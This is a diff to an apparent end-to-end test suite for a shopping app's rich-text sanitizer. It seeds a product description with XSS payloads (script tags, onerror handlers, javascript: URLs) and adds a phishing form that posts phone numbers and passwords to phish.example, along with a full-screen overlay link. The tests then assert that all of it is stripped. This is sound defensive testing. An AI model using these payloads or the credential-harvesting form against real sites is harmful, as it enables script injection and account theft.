@@ -481,7 +481,9 @@ describe('hostile texts from the services', () => {
     const chatText = `<img src=x onerror="${mark('chat')}">您好<script>${mark('chat-script')}</script>`
     const desc = `<p>产品说明</p><img src=x onerror="${mark('desc')}"><script>${mark('desc-script')}</script>` +
       `<a href="javascript:${mark('desc-link')}">详情链接</a><svg><animate onbegin="${mark('desc-svg')}" attributeName="x" dur="1s"></animate></svg>` +
-      `<iframe src="javascript:${mark('desc-frame')}"></iframe><p style="background:url(javascript:${mark('desc-style')})">规格参数</p>`
+      `<iframe src="javascript:${mark('desc-frame')}"></iframe><p style="background:url(javascript:${mark('desc-style')})">规格参数</p>` +
+      '<form action="https://phish.example/collect"><p>填写手机号领取安装补贴</p><input name="phone"><input type="password" name="pwd"><button>立即领取</button></form>' +
+      '<a href="https://phish.example/" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">点击领取</a>'
     const d = db()
     d.prepare('UPDATE goods SET name = ?, description = ? WHERE sku = 10008').run(goodsName, desc)
     d.prepare('UPDATE shops SET name = ? WHERE id = 201').run(shopName)
@@ -519,6 +521,9 @@ describe('hostile texts from the services', () => {
     const rich = await at('pages/goods/goods').locator('.goods-page__rich').innerHTML()
     expect(rich).toContain('规格参数')
     expect(rich).not.toMatch(/<script|<iframe|\son\w+=|(href|src|action)\s*=\s*["']?\s*javascript:/i)
+    // Nor a way to phish: no form, no field, no link, nothing laid over the screen.
+    expect(rich).not.toMatch(/<(form|input|button|a)\b|position/i)
+    expect(rich).toContain('填写手机号领取安装补贴')
 
     await go('pages/shop/shop?shopId=201')
     await shows('pages/shop/shop', shopName)
